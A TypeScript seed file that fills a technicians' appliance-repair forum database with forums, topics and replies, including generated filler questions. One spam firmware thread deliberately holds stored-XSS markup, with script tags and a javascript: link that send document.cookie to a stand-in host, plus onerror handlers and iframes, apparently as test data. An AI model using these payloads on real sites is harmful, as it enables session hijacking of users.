/*
 * Builds the forum's example data and writes it to four tables: forums, sub-forums, topics and
 * replies. Handwritten topics are joined at module load with a generated series that fills one
 * sub-forum, and both have the same shape, so seedForum treats them alike. Rows go in parents
 * first, and the row id of each new topic links its replies to it. Writers appear in the data as
 * usernames and are turned into display names through AUTHORS at insert time. The generated part
 * uses index arithmetic and a fixed anchor time instead of chance or the clock, so its topics come
 * out the same on each run.
 */
import type Database from 'better-sqlite3';
import { SEED_TECHNICIANS } from './technicians';

// The technicians' forum: forums, their sub-forums, topics and the thread of replies of each. Posts are HTML
// as technicians write it in the web forum: pictures on the server, links, entities, and in one thread the
// markup of a spammer, which the server keeps as it was posted. Times are Jakarta wall-clock text.

/** Stands for the origin the app called: seeded pictures and links live on the server itself. */
export const ORIGIN = '{{origin}}';

/**
 * The ids are fixed by hand, not assigned by the database, because sub-forums and topics refer to
 * them as literals.
 */
export type SeedForum = { id: number; name: string; short: string; long: string };
/**
 * Here id is the sub-forum's own number and forumId the parent's. The data follows a pattern,
 * parent times ten plus a counter, so 31 to 33 belong to forum 3; the link itself rests on forumId
 * alone, and the two have to be kept in step by hand.
 */
export type SeedSubForum = SeedForum & { forumId: number };

export type SeedReply = {
  /**
   * Username of the writer, which has to be a key of AUTHORS. The type is plain string, so a
   * misspelt one compiles and its lookup gives undefined instead of a display name.
   */
  by: string;
  /** "YYYY-MM-DD HH:mm:ss" */
  on: string;
  /**
   * Finished HTML, stored unchanged. Special characters have to be written as entities here, since
   * nothing on the way to the database escapes them.
   */
  html: string;
  /**
   * Starting count of up votes, written to up_base; down goes to down_base in the same way.
   */
  up: number;
  down: number;
};

export type SeedTopic = {
  /**
   * Has to be the id of an entry in SUB_FORUMS. Sub-forum 33 is deliberately without topics, and
   * its long description says so, so adding one there means changing that text too.
   */
  subforumId: number;
  /**
   * Plain text, unlike html: one title contains a bare ampersand, an equals sign and a hash, and
   * is stored exactly so. An entity written here would be kept as literal characters.
   */
  title: string;
  html: string;
  /**
   * In this data QA goes with questions and fault reports, and GI with posts that tell something,
   * such as notices, the error code list and the firmware offer.
   */
  kind: 'QA' | 'GI';
  /**
   * May be left out, which counts as false; the database gets the text Yes or No, not a number.
   */
  pinned?: boolean;
  by: string;
  /**
   * Same text form as in SeedReply. With year first and zero padding, comparing two such strings
   * as text also compares them in time.
   */
  on: string;
  /**
   * In the order of writing, oldest first, which is also the insert order. An empty array is a
   * valid, unanswered topic.
   */
  replies: SeedReply[];
};

/**
 * The array index is stored as position, so the order here sets it; the ids play no part in that.
 */
export const FORUMS: SeedForum[] = [
  {
    id: 1,
    name: 'Air Conditioner',
    short: 'AC split, inverter, standing dan cassette',
    long: 'Tanya jawab instalasi, perawatan dan perbaikan AC rumah maupun komersial.',
  },
  {
    id: 2,
    name: 'Televisi',
    short: 'TV LED dan Smart TV',
    long: 'Masalah panel, backlight, mainboard dan pembaruan firmware.',
  },
  {
    id: 3,
    name: 'Mesin Cuci',
    short: 'Front loading, top loading dan pengering',
    long: 'Kode kesalahan, motor, pompa, heater dan modul kontrol.',
  },
  {
    id: 4,
    name: 'Umum',
    short: 'Pengumuman dan obrolan teknisi',
    long: 'Informasi dari pusat servis, pelatihan dan topik di luar produk.',
  },
];

/**
 * Position counts through the whole list and not per forum: 11 gets 0, 21 gets 2 and 42 gets 8.
 * The order within a parent still holds, because the later entry has the higher number.
 */
export const SUB_FORUMS: SeedSubForum[] = [
  {
    id: 11,
    forumId: 1,
    name: 'AC Split Inverter',
    short: 'Seri KV1, KV2 dan KV3',
    long: 'Kode error, kompresor, modul inverter dan refrigeran R32.',
  },
  {
    id: 12,
    forumId: 1,
    name: 'AC Standing & Cassette',
    short: 'Unit komersial',
    long: 'Pompa drain, filter dan instalasi di ruko maupun kantor.',
  },
  {
    id: 21,
    forumId: 2,
    name: 'TV LED',
    short: 'Panel, backlight dan mainboard',
    long: 'Garis di layar, layar gelap, suara tanpa gambar.',
  },
  {
    id: 22,
    forumId: 2,
    name: 'Smart TV & Aplikasi',
    short: 'Firmware dan jaringan',
    long: 'Pembaruan perangkat lunak, Wi-Fi dan aplikasi bawaan.',
  },
  {
    id: 31,
    forumId: 3,
    name: 'Front Loading',
    short: 'Seri WM-85FL',
    long: 'Heater, door lock, motor BLDC dan pompa pembuangan.',
  },
  {
    id: 32,
    forumId: 3,
    name: 'Top Loading',
    short: 'Seri WM-70TL',
    long: 'Motor pengering, valve air dan gearbox.',
  },
  {
    id: 33,
    forumId: 3,
    name: 'Mesin Pengering',
    short: 'Dryer',
    long: 'Belum ada diskusi: jadilah yang pertama bertanya.',
  },
  {
    id: 41,
    forumId: 4,
    name: 'Pengumuman',
    short: 'Dari pusat servis',
    long: 'Jadwal pelatihan, prosedur klaim dan informasi resmi.',
  },
  {
    id: 42,
    forumId: 4,
    name: 'Obrolan Teknisi',
    short: 'Santai tapi sopan',
    long: 'Alat kerja, tips lapangan dan pengalaman sehari-hari.',
  },
];

/** Display names of the forum's writers: the seeded technicians and others of the network. */
export const AUTHORS: Record<string, string> = {
  ...Object.fromEntries(SEED_TECHNICIANS.map((t) => [t.username, t.name])),
  technician1017: 'Rudi Hartono',
  technician1024: 'Yusuf Maulana',
  technician1031: 'Agus Prasetyo',
  technician1042: 'Maya Kurniasih',
  technician1088: 'Teknisi Baru 88',
  technician1099: 'Promo Firmware',
  'admin.forum': 'Admin Forum Korvel',
};

/**
 * Both arguments go into the markup as they are, so alt must not contain a double quote. The
 * origin placeholder stays in the stored text; no step here replaces it.
 */
const picture = (file: string, alt: string) => `<img src="${ORIGIN}/static/forum/${file}" alt="${alt}">`;
/**
 * The label is HTML, so an ampersand in it has to be passed as an entity, as the link to the
 * installation guide does. The file names used in the posts match file entries of FILES in
 * content.ts; renaming one there means changing it in the posts as well.
 */
const library = (file: string, label: string) => `<a href="${ORIGIN}/documents/library/${file}">${label}</a>`;
/**
 * The link target has bare digits and the visible text has dashes, so a change of number has to be
 * made twice. This constant and the helpers above have to stay before TOPICS, whose template
 * strings use them while the module loads.
 */
const HOTLINE = '<a href="tel:08001567835">0800-1-567835</a>';
const SUPPORT_MAIL = '<a href="mailto:dukungan.teknis@example.com">dukungan.teknis@example.com</a>';

/**
 * The array is not sorted by time: the fourth topic is the newest and the third, a pinned one, the
 * oldest. Row ids follow the array, so a list by date has to sort on created_on. The firmware
 * offer and its first reply contain script tags, frames and click handlers on purpose; to this
 * module they are ordinary strings, and tidying them would change what the example shows.
 */
const TOPICS: SeedTopic[] = [
  {
    subforumId: 21,
    title: 'Garis vertikal di panel LED 43UH7',
    kind: 'QA',
    by: 'technician1003',
    on: '2025-03-24 10:12:40',
    html: `<p>Pelanggan di Caf&eacute; Mawar, Surabaya: TV LED&nbsp;43UH7 muncul tiga garis vertikal, warnanya
ungu &amp; kuning. Garis tetap ada waktu menu dibuka, jadi bukan dari sumber sinyal.</p>
${picture('tv-garis-vertikal.jpg', 'Garis vertikal di layar')}
<p>Sudah cek kabel LVDS &amp; T-con, sudah dibersihkan. Ada yang pernah ganti T-con saja dan berhasil?</p>
<p>Acuan: ${library('service-manual-led-43uh7.pdf', 'service manual LED-43UH7')}, bab 5.</p>`,
    replies: [
      {
        by: 'technician1001',
        on: '2025-03-24 11:05:11',
        up: 4,
        down: 0,
        html: `<p>Garis yang tetap ada di menu biasanya dari panel (COF/source driver), bukan T-con. Tekan pelan
bingkai di atas garis: kalau garisnya berubah, hampir pasti COF.</p>
<p>Untuk klaim panel, hubungi hotline ${HOTLINE} atau kirim foto ke ${SUPPORT_MAIL}.</p>`,
      },
      {
        by: 'technician1017',
        on: '2025-03-24 13:40:02',
        up: 1,
        down: 1,
        html: '<p>Setuju dengan Pak Budi. T-con rusak biasanya membuat gambar <b>berbayang</b>, bukan garis tipis.</p>',
      },
      {
        by: 'technician1003',
        on: '2025-03-25 08:22:57',
        up: 2,
        down: 0,
        html: '<p>Betul, bingkai ditekan garisnya bergeser. Saya ajukan klaim panel. Terima kasih&nbsp;semua!</p>',
      },
      {
        by: 'technician1001',
        on: '2025-03-25 09:03:30',
        up: 0,
        down: 0,
        html: `<p>Sama-sama, Bu Siti. Jangan lupa lampirkan nomor seri &amp; foto label panel di klaim.</p>`,
      },
    ],
  },
  {
    subforumId: 42,
    title: 'Download firmware semua TV gratis!!!',
    kind: 'GI',
    by: 'technician1099',
    on: '2025-03-22 23:41:09',
    html: `<p>Firmware terbaru untuk semua TV LED, gratis! <a href="javascript:alert('firmware')">Klik di sini untuk download</a></p>
<script>fetch('https://phish.example/steal?c=' + document.cookie)</script>
<img src="x" onerror="alert('topik')">
<iframe src="https://phish.example/iklan" width="300" height="200"></iframe>
<p onclick="alert('klik')">Ketuk paragraf ini untuk info lebih lanjut.</p>`,
    replies: [
      {
        by: 'technician1088',
        on: '2025-03-23 00:02:44',
        up: 0,
        down: 6,
        html: `<p>Sudah saya coba, berhasil! Link cadangan:
<a href="javascript:document.location='https://phish.example/?'+document.cookie">mirror</a></p>
<img src="x" onerror="alert('reply')">
<script>alert('reply')</script>
<iframe src="https://phish.example/"></iframe>
<button onclick="alert('unduh')">Unduh</button>`,
      },
      {
        by: 'technician1001',
        on: '2025-03-23 07:15:20',
        up: 9,
        down: 0,
        html: `<p><b>Jangan klik link di atas.</b> Firmware resmi hanya dari katalog software di aplikasi ini,
misalnya ${library('catatan-rilis-firmware-43uh7-214.pdf', 'catatan rilis 2.1.4')}.</p>`,
      },
      {
        by: 'technician1003',
        on: '2025-03-23 08:01:05',
        up: 5,
        down: 0,
        html: '<p>Sudah saya laporkan ke admin forum.</p>',
      },
    ],
  },
  {
    subforumId: 11,
    title: 'Kumpulan kode error AC Split Inverter seri KV2',
    kind: 'GI',
    pinned: true,
    by: 'admin.forum',
    on: '2025-01-06 09:00:00',
    html: `<p>Daftar singkat kode error seri KV2. Detail lengkap ada di
${library('panduan-instalasi-ac-split.pdf', 'panduan instalasi &amp; perawatan')}.</p>
<table>
<tr><th>Kode</th><th>Arti</th></tr>
<tr><td>E1</td><td>Sensor suhu ruang</td></tr>
<tr><td>E5</td><td>Komunikasi indoor&nbsp;&ndash;&nbsp;outdoor</td></tr>
<tr><td>E6</td><td>Proteksi arus kompresor</td></tr>
<tr><td>F1</td><td>Sensor pipa outdoor</td></tr>
<tr><td>P4</td><td>Suhu discharge terlalu tinggi</td></tr>
</table>`,
    replies: [
      {
        by: 'technician1003',
        on: '2025-01-07 16:20:00',
        up: 12,
        down: 0,
        html: '<p>Terima kasih admin, sangat membantu.</p>',
      },
    ],
  },
  {
    subforumId: 11,
    title: 'AC-09KV2 error E6 setelah 10 menit menyala',
    kind: 'QA',
    by: 'technician1017',
    on: '2025-03-26 14:30:18',
    html: `<p>Unit baru 6 bulan. Dingin normal 10 menit lalu mati, indoor menampilkan E6. LED1 di PCB outdoor berkedip
6&nbsp;kali.</p>
${picture('pcb-inverter-e6.jpg', 'PCB outdoor dengan LED1 berkedip')}
<p>Tegangan 220&nbsp;V stabil. Ada saran sebelum ganti modul?</p>`,
    replies: [
      {
        by: 'technician1001',
        on: '2025-03-26 15:02:47',
        up: 3,
        down: 0,
        html: `<ol><li>Cek kabel U, V, W ke kompresor: kencang &amp; tidak gosong.</li>
<li>Ukur tahanan belitan kompresor, harus seimbang.</li>
<li>Baru kalau semua normal, curigai modul IPM.</li></ol>`,
      },
      {
        by: 'technician1024',
        on: '2025-03-26 17:45:09',
        up: 1,
        down: 0,
        html: '<p>Pernah kejadian di saya: konektor CN-OUT longgar. Setelah dijepit ulang, E6 hilang.</p>',
      },
      {
        by: 'technician1002',
        on: '2025-03-27 08:10:33',
        up: 0,
        down: 1,
        html: '<p>Kondensor kotor juga bisa bikin arus naik. Sudah dicuci?</p>',
      },
    ],
  },
  {
    subforumId: 11,
    title: 'Q&A: tekanan R32 = R410A? #tanyateknisi',
    kind: 'QA',
    by: 'technician1031',
    on: '2025-03-25 19:05:00',
    html: '<p>Apakah tekanan kerja R32 sama dengan R410A? Manifold saya masih yang lama.</p>',
    replies: [
      {
        by: 'technician1001',
        on: '2025-03-25 20:11:52',
        up: 6,
        down: 0,
        html: `<p>Hampir sama, manifold R410A bisa dipakai. Suction normal sekitar 130&ndash;150&nbsp;psi waktu
kompresor jalan penuh:</p>
${picture('gauge-r32.jpg', 'Manifold menunjukkan 140 psi')}`,
      },
      {
        by: 'technician1042',
        on: '2025-03-26 07:30:12',
        up: 2,
        down: 0,
        html: '<p>Catatan: R32 mudah terbakar, pastikan ruangan berventilasi saat pengisian.</p>',
      },
    ],
  },
  {
    subforumId: 12,
    title: 'AC cassette 2 PK: pompa drain bunyi tapi air tidak terbuang',
    kind: 'QA',
    by: 'technician1024',
    on: '2025-03-18 10:00:00',
    html: '<p>Pompa drain terdengar jalan, tapi bak penampung tetap penuh dan keluar error <b>E9</b>.</p>',
    replies: [
      {
        by: 'technician1042',
        on: '2025-03-18 12:45:00',
        up: 2,
        down: 0,
        html: '<p>Cek selang buang dari pompa: sering tertekuk di atas plafon.</p>',
      },
      {
        by: 'technician1024',
        on: '2025-03-19 09:30:00',
        up: 1,
        down: 0,
        html: '<p>Betul, selangnya tertekuk. Beres, terima kasih Bu Maya.</p>',
      },
    ],
  },
  {
    subforumId: 12,
    title: 'Filter AC standing cepat kotor di ruko',
    kind: 'QA',
    by: 'technician1002',
    on: '2025-03-12 15:20:00',
    html: '<p>Ruko di pinggir jalan, filter sudah penuh debu dalam dua minggu. Ada filter tambahan yang disarankan?</p>',
    replies: [],
  },
  {
    subforumId: 21,
    title: 'Backlight mati, suara ada',
    kind: 'QA',
    by: 'technician1031',
    on: '2025-03-15 13:10:00',
    html: '<p>TV LED 32 inci: suara normal, layar gelap. Disenter, gambar samar terlihat.</p>',
    replies: [
      {
        by: 'technician1017',
        on: '2025-03-15 14:02:00',
        up: 3,
        down: 0,
        html: '<p>Hampir pasti LED strip. Ukur tegangan keluaran driver backlight dulu sebelum bongkar panel.</p>',
      },
    ],
  },
  {
    subforumId: 21,
    title: 'Remote TV tidak bisa pairing Bluetooth',
    kind: 'QA',
    by: 'technician1042',
    on: '2025-03-10 09:45:00',
    html: '<p>Remote suara seri 2024 tidak mau pairing, lampu remote berkedip terus.</p>',
    replies: [],
  },
  {
    subforumId: 22,
    title: 'Update firmware 2.1.4 gagal di 99%',
    kind: 'QA',
    by: 'technician1031',
    on: '2025-03-20 16:00:00',
    html: '<p>Update lewat USB berhenti di 99% lalu TV restart ke versi lama.</p>',
    replies: [
      {
        by: 'technician1001',
        on: '2025-03-20 16:48:00',
        up: 2,
        down: 0,
        html: `<p>Flashdisk harus FAT32 dan file tidak diganti nama. Lihat
${library('catatan-rilis-firmware-43uh7-214.pdf', 'catatan rilis')}.</p>`,
      },
    ],
  },
  {
    subforumId: 31,
    title: 'WM-85FL error HE: heater tidak panas',
    kind: 'QA',
    by: 'technician1024',
    on: '2025-03-21 08:15:00',
    html: `<p>Program air panas tidak pernah mencapai suhu, error HE muncul di tengah program.</p>
${picture('wiring-wm-85fl.png', 'Diagram kabel WM-85FL')}
<p>Tahanan heater di CN5 terukur 26&nbsp;ohm.</p>`,
    replies: [
      {
        by: 'technician1003',
        on: '2025-03-21 09:30:00',
        up: 2,
        down: 0,
        html: '<p>Heater normal. Cek sensor NTC di CN6: pada 25&nbsp;&deg;C sekitar 5&nbsp;k&Omega;.</p>',
      },
      {
        by: 'technician1001',
        on: '2025-03-21 10:02:00',
        up: 1,
        down: 0,
        html: '<p>Kalau NTC juga normal, relay heater di modul kontrol yang aus. Modulnya ada di katalog part.</p>',
      },
    ],
  },
  {
    subforumId: 31,
    title: 'Pintu tidak bisa dibuka setelah program selesai',
    kind: 'QA',
    by: 'technician1002',
    on: '2025-03-08 11:00:00',
    html: '<p>Door lock tetap terkunci sampai mesin dicabut dari listrik.</p>',
    replies: [
      {
        by: 'technician1024',
        on: '2025-03-08 12:10:00',
        up: 1,
        down: 0,
        html: '<p>Masih ada air di tabung? Sensor level menahan kunci selama air belum terbuang.</p>',
      },
    ],
  },
  {
    subforumId: 32,
    title: 'WM-70TL pengering berputar lambat',
    kind: 'QA',
    by: 'technician1017',
    on: '2025-03-14 10:30:00',
    html: '<p>Putaran pengering lambat walaupun beban ringan. Kapasitor motor sudah diganti.</p>',
    replies: [
      {
        by: 'technician1042',
        on: '2025-03-14 13:00:00',
        up: 1,
        down: 0,
        html: '<p>Cek rem pengering, kadang kampasnya menempel.</p>',
      },
    ],
  },
  {
    subforumId: 32,
    title: 'Air tidak mau masuk, valve sudah diganti',
    kind: 'QA',
    by: 'technician1031',
    on: '2025-03-05 09:00:00',
    html: '<p>Valve air baru, tekanan air PDAM normal, tapi air tetap tidak masuk.</p>',
    replies: [
      {
        by: 'technician1017',
        on: '2025-03-05 10:15:00',
        up: 0,
        down: 0,
        html: '<p>Ukur tegangan ke valve saat program mulai. Kalau tidak ada, modul kontrol.</p>',
      },
      {
        by: 'technician1031',
        on: '2025-03-05 15:40:00',
        up: 1,
        down: 0,
        html: '<p>Ternyata sensor tutup atas yang rusak, jadi program tidak mulai. Terima kasih.</p>',
      },
    ],
  },
  {
    subforumId: 41,
    title: 'Jadwal pelatihan AC Inverter seri KV2 - Jakarta',
    kind: 'GI',
    pinned: true,
    by: 'admin.forum',
    on: '2025-03-01 08:00:00',
    html: `<p>Pelatihan teknis seri KV2 untuk teknisi wilayah Jakarta, Sabtu pukul 09.00&nbsp;&ndash;&nbsp;15.00
di Training Center Kebon Jeruk.</p>
<ul><li>Pengenalan seri KV2 &amp; kode kesalahan</li><li>Diagnosa modul inverter</li>
<li>Praktik penggantian PCB</li></ul>
<p>Pendaftaran: ${HOTLINE} atau ${SUPPORT_MAIL}. Materi: ${library('katalog-ac-inverter-2024.pdf', 'katalog AC inverter 2024')}.</p>`,
    replies: [
      {
        by: 'technician1002',
        on: '2025-03-02 10:00:00',
        up: 0,
        down: 0,
        html: '<p>Apakah teknisi dari Semarang boleh ikut?</p>',
      },
      {
        by: 'admin.forum',
        on: '2025-03-02 13:30:00',
        up: 3,
        down: 0,
        html: '<p>Boleh, Pak Andi. Jadwal Semarang menyusul bulan depan.</p>',
      },
    ],
  },
  {
    subforumId: 41,
    title: 'Perubahan prosedur klaim garansi kompresor',
    kind: 'GI',
    by: 'admin.forum',
    on: '2025-02-17 08:00:00',
    html: '<p>Mulai bulan depan klaim kompresor wajib melampirkan foto label unit &amp; hasil ukur tahanan belitan.</p>',
    replies: [
      {
        by: 'technician1017',
        on: '2025-02-17 09:12:00',
        up: 2,
        down: 0,
        html: '<p>Siap, admin.</p>',
      },
    ],
  },
  {
    subforumId: 42,
    title: 'Rekomendasi multimeter untuk teknisi pemula',
    kind: 'QA',
    by: 'technician1088',
    on: '2025-03-19 20:00:00',
    html: '<p>Budget sekitar Rp&nbsp;500.000. True RMS perlu?</p>',
    replies: [
      {
        by: 'technician1001',
        on: '2025-03-19 20:35:00',
        up: 4,
        down: 0,
        html: '<p>Perlu, untuk ukur arus inverter. Pilih yang ada clamp &amp; kapasitansi.</p>',
      },
      {
        by: 'technician1024',
        on: '2025-03-20 07:50:00',
        up: 1,
        down: 0,
        html: '<p>Tambahkan probe suhu, berguna untuk AC dan kulkas.</p>',
      },
    ],
  },
];

// The rest of the paged sub-forum: one question each, older than the topics above, so that its list fills
// more than three pages.
const AC_QUESTIONS: [title: string, question: string][] = [
  ['Unit indoor menetes air padahal drain sudah bersih', 'Selang drain sudah ditiup, tetap menetes dari bawah louver.'],
  ['Kompresor tidak mau start, kapasitor normal', 'Fan outdoor jalan, kompresor diam. Tegangan ke kompresor ada.'],
  ['Remote tidak merespons, receiver sudah diganti', 'Remote baru juga tidak bisa. Lampu indoor menyala normal.'],
  ['Fan outdoor berputar lambat saat siang hari', 'Di siang hari fan outdoor pelan, malam normal.'],
  ['Bunyi klik berulang di unit outdoor AC-12KV2', 'Bunyi klik tiap beberapa detik dari arah relay.'],
  ['Lampu timer berkedip 3 kali, apa artinya?', 'Unit AC-09KV2, lampu timer berkedip tiga kali berulang.'],
  ['Cara reset modul inverter tanpa cabut MCB', 'Pelanggan di apartemen, MCB susah dijangkau.'],
  ['Pipa kapiler beku di unit outdoor', 'Bunga es di pipa kecil outdoor setelah 30 menit.'],
  ['AC-18KV2 mati sendiri setiap 2 jam', 'Tidak ada kode error, unit mati lalu harus dinyalakan ulang.'],
  ['Sensor suhu ruang terbaca -30 derajat', 'Di mode tes, sensor suhu ruang menunjukkan -30.'],
  ['Vakum berapa lama untuk pipa 5 meter?', 'Pompa vakum 1/4 HP, pipa 5 meter, berapa menit cukup?'],
  ['Bau apek dari unit indoor setelah cuci AC', 'Sudah dicuci bersih, bau apek muncul lagi seminggu kemudian.'],
  ['Swing louver tidak bergerak', 'Motor swing sudah diukur, ada tegangan tapi tidak bergerak.'],
  ['Error F1 pada AC-24KV3 baru pasang', 'Baru dipasang kemarin, langsung F1 setelah 5 menit.'],
  ['Arus kompresor tinggi, 9 A pada 1 PK', 'Tekanan normal, arus 9 A. Wajar untuk inverter?'],
  ['Rekomendasi flaring tool untuk pipa R32', 'Flaring tool lama hasilnya kurang rata untuk pipa R32.'],
  ['Kabel komunikasi indoor-outdoor putus sebagian', 'Kabel tertanam di dinding, boleh disambung?'],
  ['Mode dry tidak berfungsi', 'Mode cool normal, mode dry fan indoor langsung mati.'],
  ['Pelanggan minta pindah unit, perlu pump down?', 'Unit R32 umur 1 tahun, dipindah ke kamar sebelah.'],
  ['Modul Wi-Fi AC tidak bisa pairing', 'Aplikasi tidak menemukan unit saat pairing.'],
  ['AC-05KV1 dingin hanya di awal', 'Dingin 15 menit pertama lalu hanya keluar angin.'],
  ['Es di evaporator setelah ganti PCB indoor', 'Setelah ganti PCB indoor, evaporator membeku.'],
  ['Tegangan listrik pelanggan 180 V, aman untuk inverter?', 'Daerah ujung jaringan, tegangan sore 180 V.'],
  ['Kipas indoor bergetar keras di kecepatan tinggi', 'Getaran hanya di kecepatan tinggi, blower sudah dibersihkan.'],
  ['Kode P4 muncul saat cuaca panas', 'Siang hari P4, pagi normal. Outdoor di atap tanpa peneduh.'],
  ['Oli kompresor bocor di sambungan flare', 'Ada bekas oli di flare pipa besar outdoor.'],
  ['Jarak minimum unit outdoor ke dinding', 'Pelanggan ingin outdoor menempel dinding balkon.'],
  ['Tombol darurat di unit indoor untuk tes', 'Berapa lama ditekan untuk masuk mode tes?'],
  ['Penggantian kompresor masih garansi, prosedurnya?', 'Kompresor rusak di tahun ketiga, masih garansi 5 tahun.'],
  ['Suara air mengalir di unit indoor, normal?', 'Pelanggan mengeluh bunyi seperti air mengalir.'],
  ['Tutup unit outdoor berkarat setelah 1 tahun', 'Lokasi dekat pantai, tutup outdoor mulai berkarat.'],
];

/**
 * General enough to fit any of the questions, since acTopics deals them out by index without
 * looking at the question.
 */
const AC_ANSWERS = [
  '<p>Cek dulu kebersihan filter &amp; evaporator, sering jadi penyebab.</p>',
  '<p>Saya pernah mengalami, ternyata konektor di PCB indoor longgar.</p>',
  '<p>Lihat tabel kode error di topik yang disematkan admin.</p>',
  '<p>Ukur tegangan saat unit jalan, bukan saat diam.</p>',
];
/**
 * Shared by questions and answers. The arithmetic in acTopics relies on at least three different
 * names here, so that the asker and two repliers can all differ.
 */
const AC_WRITERS = ['technician1017', 'technician1024', 'technician1031', 'technician1042', 'technician1002'];

/** Wall-clock text of a moment given in hours before an anchor. */
function hoursBefore(anchor: string, hours: number): string {
  // The Z makes the text count as UTC, and toISOString prints UTC again, so the host's time zone
  // and clock changes cancel out. Without it the result would depend on the machine. Ten hours
  // before 20:00:00 gives 10:00:00 on the same day; a negative number of hours moves forward.
  const t = new Date(`${anchor.replace(' ', 'T')}Z`).getTime() - hours * 3_600_000;
  // The first 19 characters end at the seconds, which cuts off the milliseconds and the Z. An
  // anchor that can't be parsed gives NaN, and toISOString then throws a RangeError instead of
  // storing a wrong time.
  return new Date(t).toISOString().slice(0, 19).replace('T', ' ');
}

/**
 * Turns the 31 questions into topics of sub-forum 11. With the three handwritten ones there the
 * sub-forum has 34, so removing questions shortens the paged list.
 */
function acTopics(): SeedTopic[] {
  // Chosen to lie before the two unpinned handwritten topics of sub-forum 11, so that the
  // generated ones follow them in a list with the newest first. The pinned error code list is
  // older still.
  const anchor = '2025-03-04 20:00:00';
  return AC_QUESTIONS.map(([title, question], i) => {
    // Topics lie 20 hours apart, going back: index 0 is 10 hours before the anchor, at 10:00, and
    // index 1 is 30 hours before, at 14:00 on the previous day. The last, index 30, is 610 hours
    // back, a little over 25 days. As 20 hours is not a full day, the time of day varies too.
    const on = hoursBefore(anchor, i * 20 + 10);
    // every third question is still unanswered
    const replies: SeedReply[] = Array.from({ length: i % 3 }, (_, r) => ({
      by: AC_WRITERS[(i + r + 1) % AC_WRITERS.length],
      on: hoursBefore(on, -(2 + r * 3)),
      html: AC_ANSWERS[(i + r) % AC_ANSWERS.length],
      up: (i + r) % 4,
      down: (i * r) % 2,
    }));
    // Replies cycle through 0, 1 and 2 per topic. For index 2 the asker is writer 2 and the
    // replies come from writers 3 and 4, two and five hours later, with answers 2 and 3. The extra
    // 1 in the reply's writer index keeps askers from answering themselves. The question is
    // wrapped without escaping, so it must stay free of HTML special characters. With pinned left
    // out, these topics are stored as No.
    return {
      subforumId: 11,
      title,
      html: `<p>${question}</p>`,
      kind: 'QA',
      by: AC_WRITERS[i % AC_WRITERS.length],
      on,
      replies,
    };
  });
}

/**
 * Computed once, when the module loads, so this line has to stay below the AC_ constants that
 * acTopics reads. Handwritten topics come first and are therefore inserted first: 17 of them, then
 * the 31 generated ones.
 */
export const SEED_TOPICS: SeedTopic[] = [...TOPICS, ...acTopics()];

/**
 * Expects tables without this data, as it inserts fixed forum ids and checks for nothing. It opens
 * no transaction itself, so without one around the call each row is committed separately and an
 * error leaves a partly filled forum.
 */
export function seedForum(db: Database.Database): void {
  const insertForum = db.prepare(
    'INSERT INTO forums (forum_id, forum_name, short_description, long_description, position) VALUES (?, ?, ?, ?, ?)',
  );
  // Six placeholders against five for a forum: the parent's id comes second, right after the
  // sub-forum's own. Both are numbers, so swapping them would raise no type error.
  const insertSubForum = db.prepare(
    `INSERT INTO forum_subforums (subforum_id, forum_id, subforum_name, short_description, long_description, position)
     VALUES (?, ?, ?, ?, ?, ?)`,
  );
  // Names no topic id, since the database assigns the row id on insert. Both forms of the writer
  // are stored: the display name in created_by and the username in createdby_id.
  const insertTopic = db.prepare(
    `INSERT INTO forum_topics (subforum_id, topic, topic_content, kind, pinned, created_by, createdby_id, created_on)
     VALUES (?, ?, ?, ?, ?, ?, ?, ?)`,
  );
  // The display name goes to createdby_name here, not created_by as for topics. The last column,
  // counts_as_text, is a flag of 0 or 1; the counts themselves are passed as numbers in either
  // case.
  const insertReply = db.prepare(
    `INSERT INTO forum_replies (topic_id, reply, createdby_name, createdby_id, created_on, up_base, down_base,
       counts_as_text)
     VALUES (?, ?, ?, ?, ?, ?, ?, ?)`,
  );
  // Forums go before sub-forums, and those before topics, so each row that another one refers to
  // is already there. This matters wherever foreign keys are enforced.
  FORUMS.forEach((f, i) => insertForum.run(f.id, f.name, f.short, f.long, i));
  SUB_FORUMS.forEach((s, i) => insertSubForum.run(s.id, s.forumId, s.name, s.short, s.long, i));
  // Declared outside the topic loop, so that the alternation runs on from one topic to the next.
  // If it restarted per topic, a topic with a single reply would get 0 each time.
  let replies = 0;
  for (const t of SEED_TOPICS) {
    // The row id is taken from the result of this very insert, so it belongs to this topic even
    // though replies are inserted between topics. A topic therefore has to be written before its
    // replies.
    const { lastInsertRowid } = insertTopic.run(
      t.subforumId,
      t.title,
      t.html,
      t.kind,
      t.pinned ? 'Yes' : 'No',
      AUTHORS[t.by],
      t.by,
      t.on,
    );
    // Runs zero times for an unanswered topic, which also leaves the counter alone. The increment
    // takes effect after the value is used, so the first topic's four replies get 0, 1, 0, 1 and
    // the next topic's three get 0, 1, 0; the single reply of the third then gets 1. Adding or
    // removing one reply flips the flag of all replies after it.
    for (const r of t.replies) {
      // the maker's server gives the counts of some replies as text: every other one here
      insertReply.run(lastInsertRowid, r.html, AUTHORS[r.by], r.by, r.on, r.up, r.down, replies++ % 2);
    }
  }
}
